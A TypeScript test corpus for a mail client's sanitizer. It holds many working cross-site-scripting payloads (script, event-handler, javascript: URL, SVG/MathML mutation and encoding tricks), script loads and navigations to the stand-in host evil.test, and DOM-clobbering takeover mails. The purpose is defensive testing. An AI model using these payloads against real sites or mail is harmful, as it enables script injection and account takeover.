// A corpus of hostile mail markup. Every vector, if it ever ran, would call the
// canary (`__pwned` with its id, on the window, the parent or the top), raise an
// alert, or navigate to evil.test; the browser test delivers each one through the
// local service into every place the client shows mail.

export interface Vector {
  /**
   * Built into the payload's own calls and addresses, so whatever runs names the vector it came
   * from.
   */
  id: string;
  /**
   * The key under which the vector stands in the table below; the id starts with a hyphenated form
   * of it.
   */
  family: string;
  /**
   * Finished markup with the id already filled in. It goes into a mail as it is, unescaped, since
   * its exact characters are what is being tested.
   */
  payload: string;
  /** Swallows what follows it in the same document. */
  open?: boolean;
}

/** The host every navigating vector aims at; the test watches it. */
export const EVIL_HOST = "evil.test";

/**
 * A maker turns a canary into markup. The optional flag sits on the function itself, so it can be
 * read without first building the markup.
 */
type Make = ((c: Canary) => string) & { open?: boolean };

/**
 * Marks a vector that leaves a raw-text or foreign-content context open, so that
 * whatever follows it in the same document is swallowed: it goes last in its mail.
 */
const open = (make: Make): Make => Object.assign(make, { open: true });

/** The ways a vector calls home, each carrying its id. */
interface Canary {
  /** top.__pwned('id') */
  top: string;
  /** parent.__pwned?.('id') */
  parent: string;
  /** window.__pwned?.('id') */
  self: string;
  /** alert('id') */
  alert: string;
  /** An address on the watched host. */
  url: string;
  /** Navigates the top window to `url`. */
  nav: string;
  /**
   * For makers that spell a call out in their own way, such as one whose first letters are written
   * as character references, and therefore cannot use the ready-made strings.
   */
  id: string;
}

/**
 * Builds the strings for one vector. The id is inserted without escaping, which holds because ids
 * consist of word characters and hyphens. The calls use single quotes, so they fit inside a
 * double-quoted attribute unchanged.
 */
function canary(id: string): Canary {
  // The id is the path, so a request or navigation seen on the watched host can be traced to its
  // vector.
  const url = `https://${EVIL_HOST}/${id}`;
  // The `top` call expects the hook to exist on the top window, while `parent` and `self` use `?.`
  // and pass quietly where a window has none. A test that listens for them therefore has to
  // install the hook before the mail is shown.
  return {
    top: `top.__pwned('${id}')`,
    parent: `parent.__pwned?.('${id}')`,
    self: `window.__pwned?.('${id}')`,
    alert: `alert('${id}')`,
    url,
    nav: `top.location='${url}'`,
    id,
  };
}

/** Every character as a decimal character reference. */
const dec = (text: string) => [...text].map((ch) => `&#${ch.codePointAt(0)};`).join("");
/** Every character as a zero-padded hex character reference without the semicolon. */
const hexNoSemi = (text: string) =>
  [...text].map((ch) => `&#x${(ch.codePointAt(0) ?? 0).toString(16).padStart(6, "0")}`).join("");
/**
 * Encodes the UTF-8 bytes, so a nested document can sit inside a data URL without its quotes and
 * angle brackets ending the attribute around it.
 */
const b64 = (text: string) => Buffer.from(text, "utf8").toString("base64");

/**
 * The key names the family and the position in its list gives the number, so adding a maker at the
 * end keeps existing ids, while inserting one shifts those after it. In these template strings
 * `\n`, `\t` and `\f` put real control characters into the markup, whereas a doubled backslash
 * puts one literal backslash there. A maker whose markup leaves a context open that swallows what
 * follows must be wrapped in `open`; otherwise the vectors after it in the same mail would be
 * hidden and would seem to pass without having been tried.
 */
const FAMILIES: Record<string, Make[]> = {
  script: [
    (c) => `<script>${c.top}</script>`,
    (c) => `<SCRIPT>${c.top}</SCRIPT>`,
    (c) => `<ScRiPt>${c.alert}</sCrIpT>`,
    (c) => `<script type="text/javascript">${c.parent}</script>`,
    (c) => `<script type="module">${c.top}</script>`,
    (c) => `<script src="data:text/javascript,${c.top}"></script>`,
    (c) => `<script src="${c.url}.js"></script>`,
    (c) => `<script/x>${c.top}</script>`,
    (c) => `<script\n>${c.top}</script\n>`,
    (c) => `<scr<script>ipt>${c.top}</scr</script>ipt>`,
    (c) => `<<script>script>${c.top}<</script>/script>`,
    (c) => `<script>/*</script>*/${c.top}</script>`,
    (c) => `<script>//<![CDATA[\n${c.top}\n//]]></script>`,
    open((c) => `<p>unterminated<script>${c.top}`),
    (c) => `</script><script>${c.top}</script>`,
    (c) => `<script x='>'>${c.top}</script>`,
    (c) => `<script language="vbscript">MsgBox "${c.id}"</script>`,
    (c) => `<script defer src="data:,${c.top}"></script>`,
    (c) => `<script>${c.nav}</script>`,
    (c) => `<script>top['__pw'+'ned']('${c.id}')</script>`,
    (c) => `<svg><script>${c.top}</script></svg>`,
    (c) => `<svg><script href="data:,${c.top}"/></svg>`,
    (c) => `<svg><script xlink:href="data:,${c.top}"></script></svg>`,
    (c) => `<svg><script>&#116;op.__pwned('${c.id}')</script></svg>`,
  ],
  "event handler": [
    (c) => `<img src="x" onerror="${c.top}">`,
    (c) => `<img src=x onerror=${c.top}>`,
    (c) => `<IMG SRC=x OnErRoR="${c.parent}">`,
    (c) => `<img/src=x/onerror="${c.top}">`,
    (c) => `<img\nsrc=x\nonerror="${c.top}">`,
    (c) => `<img src=x onerror\t=\t"${c.alert}">`,
    (c) => `<body onload="${c.top}">`,
    (c) => `<body onpageshow="${c.top}">`,
    (c) => `<svg onload="${c.top}"></svg>`,
    (c) => `<svg/onload=${c.top}>`,
    (c) => `<iframe onload="${c.top}"></iframe>`,
    (c) => `<video src="x" onerror="${c.top}"></video>`,
    (c) => `<audio src="x" onerror="${c.top}"></audio>`,
    (c) => `<video><source onerror="${c.top}"></video>`,
    (c) => `<input type="image" src="x" onerror="${c.top}">`,
    (c) => `<details open ontoggle="${c.top}"><summary>More</summary></details>`,
    (c) => `<input autofocus onfocus="${c.top}">`,
    (c) => `<div tabindex="1" autofocus onfocusin="${c.top}">focus</div>`,
    (c) => `<select autofocus onfocus="${c.top}"><option>a</option></select>`,
    (c) => `<textarea autofocus onfocus="${c.top}"></textarea>`,
    (c) =>
      `<style>@keyframes k{from{opacity:0}}</style><div style="animation:k 1s" onanimationstart="${c.top}">a</div>`,
    (c) => `<div style="transition:color 1s" ontransitionend="${c.top}">t</div>`,
    (c) => `<marquee onstart="${c.top}">m</marquee>`,
    (c) => `<a onmouseover="${c.top}" href="#">hover</a>`,
    (c) => `<div onclick="${c.top}">click</div>`,
    (c) => `<p onpointerover="${c.top}" onmouseenter="${c.top}">p</p>`,
    (c) => `<b onwheel="${c.top}" onscroll="${c.top}">w</b>`,
    (c) => `<span oncopy="${c.top}" oncut="${c.top}" onpaste="${c.top}">c</span>`,
    (c) => `<div draggable="true" ondragstart="${c.top}">d</div>`,
    (c) => `<form onsubmit="${c.top}"><input oninput="${c.top}" onchange="${c.top}"></form>`,
    (c) => `<input required oninvalid="${c.top}">`,
    (c) => `<div onkeydown="${c.top}" onkeyup="${c.top}">k</div>`,
    (c) => `<div oncontextmenu="${c.top}" onauxclick="${c.top}">m</div>`,
    (c) => `<body onhashchange="${c.top}" onmessage="${c.top}" onresize="${c.top}">`,
    (c) => `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${c.top}">`,
    (c) => `<img src=x onerror=\`${c.top}\`>`,
    (c) => `<img src=x onerror="&#116;&#111;&#112;.__pwned('${c.id}')">`,
    (c) => `<img src=x onerror="\\u0074op.__pwned('${c.id}')">`,
    (c) => `<object data="x" onerror="${c.top}"></object>`,
    (c) => `<link rel="stylesheet" href="x.css" onload="${c.top}" onerror="${c.top}">`,
    (c) => `<style onload="${c.top}"></style>`,
    (c) => `<svg><animate onbegin="${c.top}" attributeName="x" dur="1s"/></svg>`,
    (c) => `<svg><set onend="${c.top}" attributeName="x" to="1" dur="1ms"/></svg>`,
    (c) => `<svg><discard onbegin="${c.top}"/></svg>`,
    (c) => `<video autoplay muted onloadstart="${c.top}" onplay="${c.top}" src="x"></video>`,
  ],
  "script url": [
    (c) => `<a href="javascript:${c.top}">js link</a>`,
    (c) => `<a href="JaVaScRiPt:${c.top}">mixed case</a>`,
    (c) => `<a href="java&#x09;script:${c.top}">tab entity</a>`,
    (c) => `<a href="&#106;avascript:${c.top}">entity j</a>`,
    (c) => `<a href="java\nscript:${c.top}">newline</a>`,
    (c) => `<a href=" \t javascript:${c.top}">leading space</a>`,
    (c) => `<a href="javascript&colon;${c.top}">named colon</a>`,
    (c) => `<a href="javascript://%0a${c.top}">comment break</a>`,
    (c) => `<a href="vbscript:MsgBox(&quot;${c.id}&quot;)">vbscript</a>`,
    (c) => `<a href="livescript:${c.top}">livescript</a>`,
    (c) => `<a href="data:text/html,<script>${c.top}</script>">data html</a>`,
    (c) => `<a href="data:text/html;base64,${b64(`<script>opener.${c.top}</script>`)}">data b64</a>`,
    (c) => `<a target="_top" href="javascript:${c.top}">top target</a>`,
    (c) => `<a target="_self" href="javascript:${c.top}">self target</a>`,
    (c) => `<a target="_blank" rel="opener" href="javascript:opener.${c.top}">opener</a>`,
    (c) => `<a target="named" href="javascript:opener.${c.top}">named window</a>`,
    (c) => `<img src="javascript:${c.top}">`,
    (c) => `<iframe src="javascript:${c.parent}"></iframe>`,
    (c) => `<iframe src="data:text/html,<script>${c.parent}</script>"></iframe>`,
    (c) => `<form action="javascript:${c.top}"><input type="submit" value="go"></form>`,
    (c) => `<form><button formaction="javascript:${c.top}">go</button></form>`,
    (c) => `<form><input type="image" formaction="javascript:${c.top}" src="x"></form>`,
    (c) => `<isindex action="javascript:${c.top}" type="image">`,
    (c) => `<svg><a xlink:href="javascript:${c.top}"><text x="10" y="20">svg xlink</text></a></svg>`,
    (c) => `<svg><a href="javascript:${c.top}"><text x="10" y="20">svg href</text></a></svg>`,
    (c) => `<math><maction actiontype="statusline" xlink:href="javascript:${c.top}">m</maction></math>`,
    (c) => `<math href="javascript:${c.top}"><mi>x</mi></math>`,
    (c) => `<embed src="javascript:${c.top}">`,
    (c) => `<object data="javascript:${c.top}"></object>`,
    (c) =>
      `<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:${c.top}"></map><img usemap="#m" src="x">`,
    (c) => `<video poster="javascript:${c.top}"></video>`,
    (c) => `<img srcset="javascript:${c.top} 1x">`,
    (c) =>
      `<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058${c.top}">padded</a>`,
    (c) => `<a href="${hexNoSemi("javascript:")}${c.top}">hex no semicolon</a>`,
    (c) => `<a href="jav&Tab;ascript:${c.top}">named tab</a>`,
    (c) => `<a href="${c.url}" target="_top">top navigation</a>`,
  ],
  svg: [
    (c) =>
      `<svg><a><animate attributeName="href" values="javascript:${c.top}"/><text x="10" y="20">animate href</text></a></svg>`,
    (c) =>
      `<svg><a><set attributeName="href" to="javascript:${c.top}"/><text x="10" y="20">set href</text></a></svg>`,
    (c) =>
      `<svg><a xlink:href="#"><animate attributeName="xlink:href" begin="0" to="javascript:${c.top}"/><text x="10" y="20">xlink animate</text></a></svg>`,
    (c) => `<svg><set attributeName="onmouseover" to="${c.top}"/></svg>`,
    (c) => `<svg><animate attributeName="onload" to="${c.top}"/></svg>`,
    (c) => `<svg><foreignObject><iframe srcdoc="<script>${c.top}</script>"></iframe></foreignObject></svg>`,
    (c) => `<svg><foreignObject><img src="x" onerror="${c.top}"></foreignObject></svg>`,
    (c) =>
      `<svg><foreignObject><body xmlns="http://www.w3.org/1999/xhtml"><script>${c.top}</script></body></foreignObject></svg>`,
    (c) => `<svg><image href="x" onerror="${c.top}"/></svg>`,
    (c) =>
      `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${c.top}"/></svg>`)}#x"/></svg>`,
    (c) => `<svg><title><img src="x" onerror="${c.top}"></title></svg>`,
    (c) => `<svg><desc><img src="x" onerror="${c.top}"></desc></svg>`,
    (c) => `<svg><filter><feImage href="javascript:${c.top}"/></filter></svg>`,
    (c) =>
      `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${c.top}</handler></svg>`,
  ],
  mathml: [
    open((c) => `<math><mtext><table><mglyph><style><img src="x" onerror="${c.top}">`),
    (c) => `<math><mi xlink:href="javascript:${c.top}">x</mi></math>`,
    (c) =>
      `<math><annotation-xml encoding="text/html"><img src="x" onerror="${c.top}"></annotation-xml></math>`,
    (c) => `<math><style><img src="x" onerror="${c.top}"></style></math>`,
    (c) => `<math><mtext><script>${c.top}</script></mtext></math>`,
    open(
      (c) =>
        `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${c.top}&gt;">`,
    ),
    open((c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${c.top}">`),
    (c) => `<math><maction actiontype="toggle" onclick="${c.top}"><mi>a</mi><mi>b</mi></maction></math>`,
  ],
  css: [
    (c) => `<div style="background:url(javascript:${c.top})">bg</div>`,
    (c) => `<div style="width:expression(${c.top})">expr</div>`,
    (c) => `<div style="x:\\65xpression(${c.top})">escaped expr</div>`,
    (c) => `<style>@import 'javascript:${c.top}';</style>`,
    (c) => `<style>@import url(${c.url}.css);</style>`,
    (c) => `<style>body{background:url("javascript:${c.top}")}</style>`,
    (c) => `<style>li{list-style-image:url(javascript:${c.top})}</style><ul><li>x</li></ul>`,
    (c) => `<div style="-moz-binding:url(${c.url}.xml#x)">binding</div>`,
    (c) => `<div style="behavior:url(${c.url}.htc)">behavior</div>`,
    (c) => `<link rel="stylesheet" href="javascript:${c.top}">`,
    (c) => `<style>*{x:expression(${c.top})}</style>`,
    (c) => `<style>@import "data:,*%7bx:expression(${c.top})%7D";</style>`,
    (c) => `<p style="background-image:url('&#106;avascript:${c.top}')">entity url</p>`,
  ],
  "conditional comment": [
    (c) => `<!--[if IE]><script>${c.top}</script><![endif]-->`,
    (c) => `<!--[if gte IE 4]><SCRIPT>${c.top}</SCRIPT><![endif]-->`,
    (c) => `<![if !IE]><script>${c.top}</script><![endif]>`,
    (c) => `<!--<img src="--><img src=x onerror="${c.top}"//">`,
    (c) => `<!-- --!><img src=x onerror="${c.top}">-->`,
    (c) => `<!--><img src=x onerror="${c.top}">-->`,
    (c) => `<comment><img src="</comment><img src=x onerror=${c.top}>"></comment>`,
  ],
  opener: [
    (c) => `<a href="${c.url}" target="_blank" rel="opener">opener link</a>`,
    (c) => `<a href="${c.url}" target="mailwin">named window link</a>`,
    (c) => `<a href="${c.url}" target="_parent">parent link</a>`,
  ],
  base: [
    (c) => `<base href="javascript:${c.top}//"><a href="/x">relative</a>`,
    (c) => `<base href="https://${EVIL_HOST}/"><script src="${c.id}.js"></script>`,
    (c) => `<base target="_top"><a href="${c.url}">base top</a>`,
  ],
  "meta refresh": [
    (c) => `<meta http-equiv="refresh" content="0;url=javascript:${c.top}">`,
    (c) => `<meta http-equiv="refresh" content="0;url=${c.url}">`,
    (c) =>
      `<meta http-equiv="refresh" content="0; url=data:text/html;base64,${b64(`<script>${c.top}</script>`)}">`,
    (c) => `<META HTTP-EQUIV="Refresh" CONTENT="0; URL=${c.url}-upper">`,
    (c) => `<meta charset="UTF-7">+ADw-script+AD4-${c.top}+ADw-/script+AD4-`,
  ],
  embedding: [
    (c) => `<object data="data:text/html,<script>${c.parent}</script>"></object>`,
    (c) => `<object type="text/html" data="${c.url}"></object>`,
    (c) => `<embed src="data:text/html,<script>${c.parent}</script>">`,
    (c) =>
      `<embed type="image/svg+xml" src="data:image/svg+xml,<svg onload='${c.top}' xmlns='http://www.w3.org/2000/svg'/>">`,
    (c) => `<iframe srcdoc="<script>${c.parent}</script>"></iframe>`,
    (c) => `<iframe srcdoc="&lt;img src=x onerror=${c.parent}&gt;"></iframe>`,
    (c) => `<iframe src="${c.url}"></iframe>`,
    (c) => `<frameset onload="${c.top}"><frame src="javascript:${c.parent}"></frameset>`,
    (c) => `<applet code="x" codebase="${c.url}"></applet>`,
    (c) => `<portal src="${c.url}"></portal>`,
    (c) =>
      `<object data="${c.url}.swf" type="application/x-shockwave-flash"><param name="allowScriptAccess" value="always"></object>`,
  ],
  "mutation nesting": [
    (c) => `<noscript><p title="</noscript><img src=x onerror=${c.top}>"></noscript>`,
    (c) => `<template><img src=x onerror="${c.top}"></template>`,
    (c) => `<template><script>${c.top}</script></template>`,
    (c) => `<svg><style><img src=x onerror="${c.top}"></style></svg>`,
    open((c) => `<svg></p><style><a id="</style><img src=1 onerror=${c.top}>">`),
    (c) => `<noembed><img title="</noembed><img src=x onerror=${c.top}>"></noembed>`,
    (c) => `<noframes><img title="</noframes><img src=x onerror=${c.top}>"></noframes>`,
    (c) => `<xmp><img title="</xmp><img src=x onerror=${c.top}>"></xmp>`,
    (c) => `<textarea><img title="</textarea><img src=x onerror=${c.top}>"></textarea>`,
    (c) => `<title><img title="</title><img src=x onerror=${c.top}>"></title>`,
    (c) => `<iframe><img title="</iframe><img src=x onerror=${c.top}>"></iframe>`,
    (c) => `<style><img title="</style><img src=x onerror=${c.top}>"></style>`,
    (c) => `<select><template><img src=x onerror="${c.top}"></template></select>`,
    (c) => `<table><td><svg><foreignObject><img src=x onerror="${c.top}"></foreignObject></svg></td></table>`,
    (c) => `<svg><p><style><img src=x onerror="${c.top}"></style></p></svg>`,
    open((c) => `<a><table><a></table><svg><style><img src=x onerror="${c.top}">`),
    open((c) => `<plaintext><img src=x onerror="${c.top}">`),
  ],
  "broken markup": [
    (c) => `<img src=x onerror="${c.top}"`,
    (c) => `<img """><script>${c.top}</script>">`,
    (c) => `<<img src=x onerror="${c.top}">>`,
    (c) => `<img src=x onerror="${c.top}"//`,
    (c) => `<div/onmouseover='${c.top}'>div</div>`,
    (c) => `<img\fsrc=x\fonerror="${c.top}">`,
    (c) => `<a href=javascript:${c.top}>unquoted</a>`,
    (c) => `<img src=x:alert(alt) onerror=eval(src) alt=${c.id}>`,
    (c) => `<iMg sRc=x oNeRrOr=${c.top}>`,
    (c) => `<sCrIpT sRc=data:,${c.top}></ScRiPt>`,
    (c) => `</p><img src=x onerror="${c.top}"><p>`,
    (c) => `<p><b><i><img src=x onerror="${c.top}"></b></p></i>`,
    open((c) => `<img src="x\`onerror=${c.top}>`),
    (c) => `<a href="x" onclick="${c.top}"<b>tag soup</b>`,
  ],
  "entity encoded": [
    (c) => `&lt;script&gt;${c.top}&lt;/script&gt;`,
    (c) => `&#60;img src=x onerror=${c.top}&#62;`,
    (c) => `&#x3C;svg onload=${c.top}&#x3E;`,
    (c) => `&amp;lt;script&amp;gt;${c.top}&amp;lt;/script&amp;gt;`,
    (c) => `%3Cscript%3E${c.top}%3C/script%3E`,
    (c) => `\\u003cscript\\u003e${c.top}\\u003c/script\\u003e`,
    (c) => `${dec("<img src=x onerror=")}${c.top}${dec(">")}`,
    (c) => `&lt;a href=&quot;javascript:${c.top}&quot;&gt;link&lt;/a&gt;`,
    (c) => `<a href="${dec("javascript:")}${c.top}">all decimal</a>`,
    (c) => `&#x0003C;script>${c.top}&#x0003C;/script>`,
  ],
  "plain text rules": [
    (c) => `http://x.test/"onmouseover="${c.top}"`,
    (c) => `see http://x.test/<img src=x onerror=${c.top}> now`,
    (c) => `mailto:a@x.test"onclick="${c.top}`,
    (c) => `a@x.test<img src=x onerror="${c.top}">`,
    (c) => `<img src=x alt="*a*" onerror="${c.top}">`,
    (c) => `[sys:fwd]<img src=x onerror="${c.top}">`,
    (c) => `<a href="http://x.test/*b*"onclick="${c.top}">bold rule</a>`,
    (c) => `<img src="http://x.test/a.png"onerror="${c.top}">`,
  ],
};

/** The whole corpus, each vector with a unique id. */
export const VECTORS: Vector[] = Object.entries(FAMILIES).flatMap(([family, makes]) =>
  makes.map((make, i) => {
    // Runs of characters other than letters, digits and underscores become one hyphen, and the
    // position counts from 1 with two digits: the third maker under "script url" becomes
    // `script-url-03`. Ids stay unique as long as no two family names turn into the same text.
    const id = `${family.replace(/\W+/g, "-")}-${String(i + 1).padStart(2, "0")}`;
    // The canary gets the same id as the vector, so the report and the table entry agree.
    const vector: Vector = { id, family, payload: make(canary(id)) };
    // Set only when true; other vectors have no such property at all, which the filters below read
    // as false.
    if (make.open) vector.open = true;
    // Makers run once, when the module loads, so all users of the corpus share the same vector
    // objects.
    return vector;
  }),
);

/**
 * The corpus cut into mails of about `size` vectors. A vector that swallows what
 * follows it closes its mail, one such vector per mail, so none hides another.
 */
export function batches(size = 25): Vector[][] {
  // Vectors that swallow what follows. Two of them in one mail would leave the second inside the
  // first, where it would not be tried on its own terms.
  const closers = VECTORS.filter((v) => v.open);
  // The remaining vectors keep the order of the table, so neighbours in a mail mostly come from
  // the same family.
  const rest = VECTORS.filter((v) => !v.open);
  // Enough mails for the wanted size, but at least one per closer. With 100 vectors, 8 of them
  // closers, and a size of 25, the size alone would give 4 mails; the closers raise that to 8.
  const count = Math.max(Math.ceil(VECTORS.length / size), closers.length);
  // Spreads the others evenly, rounding up so that none is left over: in the same example 92
  // vectors over 8 mails give 12 in each, with 8 in the last.
  const per = Math.ceil(rest.length / count);
  return Array.from({ length: count }, (_, i) => {
    // Undefined once the closers have run out; such a mail simply ends with an ordinary vector.
    const closer = closers[i];
    // The closer goes last, so there is nothing behind it to swallow. `slice` stops at the end of
    // the list, so a late mail may be shorter than the rest.
    return [...rest.slice(i * per, (i + 1) * per), ...(closer ? [closer] : [])];
  });
}

/** One mail's markup: every vector of the batch, each in its own paragraph marked by its id. */
export function batchHtml(batch: Vector[]): string {
  // The visible id in the paragraph comes before the payload, so it is in the text even if the
  // payload swallows the closing tag. `data-v` marks the wrapper for finding one vector, as far as
  // the attribute survives on its way to the screen.
  return batch.map((v) => `<div data-v="${v.id}"><p>${v.id}</p>${v.payload}</div>`).join("\n");
}

/** One mail's plain text: every vector of the batch, a blank line between them. */
export function batchText(batch: Vector[]): string {
  // The payload stands here as plain characters. The rules that turn text into links or formatting
  // see it together with its id, and the blank line keeps neighbouring vectors in separate
  // paragraphs.
  return batch.map((v) => `${v.id}: ${v.payload}`).join("\n\n");
}

/**
 * A mail that tries to take over the app's window from one link or button. The
 * element to click carries `data-hit`; `url` is where the mail wants to go.
 */
export interface Takeover {
  /**
   * A phrase that describes the case, unique within the list below.
   */
  id: string;
  /**
   * A function, because the destination is chosen by the caller at run time. The address goes into
   * double-quoted attributes as it is, so it must not contain a double quote or anything else that
   * needs escaping there.
   */
  html: (url: string) => string;
  /** A link opens one new window; a form's button opens nothing. */
  opens: boolean;
  /** Where to click on the `data-hit` element (the picture of an image map). */
  at?: { x: number; y: number };
}

/**
 * Picture data held inline, so the image map needs no request of its own. The size attributes in
 * the markup, not the picture, decide how large the clickable area is.
 */
const GIF_1PX = "data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACwAAAAAAQABAAACAkQBADs=";

/**
 * In each entry exactly one element carries `data-hit`. `opens` follows the kind of element:
 * entries with links, including the SVG link and the map area, expect one new window, and the
 * three forms expect none. A new entry has to state this itself, since nothing derives it.
 */
export const TAKEOVERS: Takeover[] = [
  { id: "a link without a target", opens: true, html: (u) => `<a data-hit href="${u}">plain link</a>` },
  ...["_self", "_top", "_parent", "mailwin"].map((target) => ({
    id: `a link with target ${target}`,
    opens: true,
    // One entry for each of the four targets. Three are keywords that point at existing windows,
    // while `mailwin` is an ordinary name, which a browser would reuse for a window already called
    // that. The parameter needs its type written out, because the mapped object is not typed from
    // the list around it.
    html: (u: string) => `<a data-hit href="${u}" target="${target}">target ${target}</a>`,
  })),
  {
    id: "a base with target _top above a link",
    opens: true,
    // The link has no target of its own, so the one on `base` would apply. This covers the case
    // where looking at the link's own attributes is not enough.
    html: (u) => `<base target="_top"><p><a data-hit href="${u}">under a top base</a></p>`,
  },
  {
    id: "a named base above a link",
    opens: true,
    // The same inheritance with an ordinary window name instead of a keyword.
    html: (u) => `<base target="mailwin"><p><a data-hit href="${u}">under a named base</a></p>`,
  },
  {
    id: "a form with a submit button",
    opens: false,
    // Without a method the form would submit by GET, so the address reached would carry the field
    // as `q=1`.
    html: (u) =>
      `<form action="${u}"><input name="q" value="1"><button data-hit type="submit">Send</button></form>`,
  },
  {
    id: "a form with target _top",
    opens: false,
    // Uses an `input` as the submit control and asks for the top window, where the previous form
    // uses a `button` and names no target.
    html: (u) =>
      `<form action="${u}" target="_top"><input name="q" value="1"><input data-hit type="submit" value="Send"></form>`,
  },
  {
    id: "a form with method post",
    opens: false,
    // The button has no `type`, and a button in a form submits by default. Its `formaction` and
    // `formtarget` override the form's own attributes, so handling only the `form` element would
    // miss them.
    html: (u) =>
      `<form action="${u}" method="post"><input type="hidden" name="q" value="1"><button data-hit formaction="${u}" formtarget="_top">Send</button></form>`,
  },
  {
    id: "an SVG link with target _top",
    opens: true,
    // An SVG link is not an HTML anchor: its address is in `xlink:href`, and its `href` property
    // is an object, not a string. Code written for ordinary links may pass it by. The text inside
    // gives the link a visible area to click.
    html: (u) =>
      `<svg width="160" height="30"><a data-hit xlink:href="${u}" target="_top"><text x="4" y="20">SVG link</text></a></svg>`,
  },
  {
    id: "an image map area with target _top",
    opens: true,
    at: { x: 10, y: 10 },
    // The click goes to the picture, which carries `data-hit`, because the area belongs to the map
    // and is not drawn itself. The rectangle covers the whole 80 by 40 picture, so the point 10,10
    // falls inside it.
    html: (u) =>
      `<map name="m"><area shape="rect" coords="0,0,80,40" href="${u}" target="_top"></map><img data-hit usemap="#m" width="80" height="40" src="${GIF_1PX}">`,
  },
  {
    id: "a link with target _blank and rel opener",
    opens: true,
    // Browsers now leave out the opener for `_blank` by default; `rel="opener"` asks for it back,
    // so the new window could reach the one that opened it.
    html: (u) => `<a data-hit href="${u}" target="_blank" rel="opener">opener link</a>`,
  },
  {
    id: "a link with id and name ML",
    opens: true,
    // A browser offers an element with an id as a property of its window under that name. `ML` is
    // the global through which the tests navigate the client, so the link must not take its place.
    html: (u) => `<a data-hit id="ML" name="ML" href="${u}">ML link</a>`,
  },
  {
    id: "a link with id and name VANTRO_SETTINGS",
    opens: true,
    // The same with the second name in the list of globals at the end, so that a lookup of the
    // settings is covered as well as one of `ML`.
    html: (u) => `<a data-hit id="VANTRO_SETTINGS" name="VANTRO_SETTINGS" href="${u}">settings link</a>`,
  },
  {
    // The phone bridge is absent in a browser, so these would stand in for it.
    id: "links with id vantroBridge",
    opens: true,
    // Two elements with one id make the window property a collection, and its entry `push` is then
    // the link with that name. A check for `vantroBridge.push` would therefore find something,
    // which a single element could not achieve. Only the second link is clicked.
    html: (u) =>
      `<a id="vantroBridge">x</a><a data-hit id="vantroBridge" name="push" href="${u}">bridge link</a>`,
  },
];

/** The window globals the named mail elements above aim at. */
export const CLOBBERED_NAMES = ["ML", "VANTRO_SETTINGS", "vantroBridge"];
